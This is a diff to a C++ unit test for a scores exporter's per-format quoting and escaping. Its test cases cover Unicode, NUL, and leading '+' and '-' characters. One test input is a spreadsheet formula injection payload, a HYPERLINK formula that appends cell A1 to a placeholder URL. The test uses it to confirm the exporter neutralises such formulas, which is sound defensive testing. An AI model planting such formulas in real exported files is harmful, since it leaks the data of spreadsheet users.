@@ -157,7 +157,7 @@ TEST(ScoresTest, TextIsQuotedAndEscapedPerFormat) {
       {"UTF-8 kept", "Nguy\xE1\xBB\x85n", "Nguy\xE1\xBB\x85n", "\"Nguy\xE1\xBB\x85n\""},
       {"Latin-1 byte", "Jos\xE9", "Jos" + kFffd, "\"Jos" + kFffd + "\""},
       {"NUL", std::string("a\0b", 3), "a b", R"("a\u0000b")"},
-      {"formula", "=HYPERLINK(\"http://x/?\"&A1,\"Xem\")", R"x("'=HYPERLINK(""http://x/?""&A1,""Xem"")")x",
+      {"formula", R"x(=HYPERLINK("http://x/?"&A1,"Xem"))x", R"x("'=HYPERLINK(""http://x/?""&A1,""Xem"")")x",
        R"x("=HYPERLINK(\"http://x/?\"&A1,\"Xem\")")x"},
       {"plus", "+84 912", "'+84 912", R"("+84 912")"},
       {"minus", "-", "'-", R"("-")"},
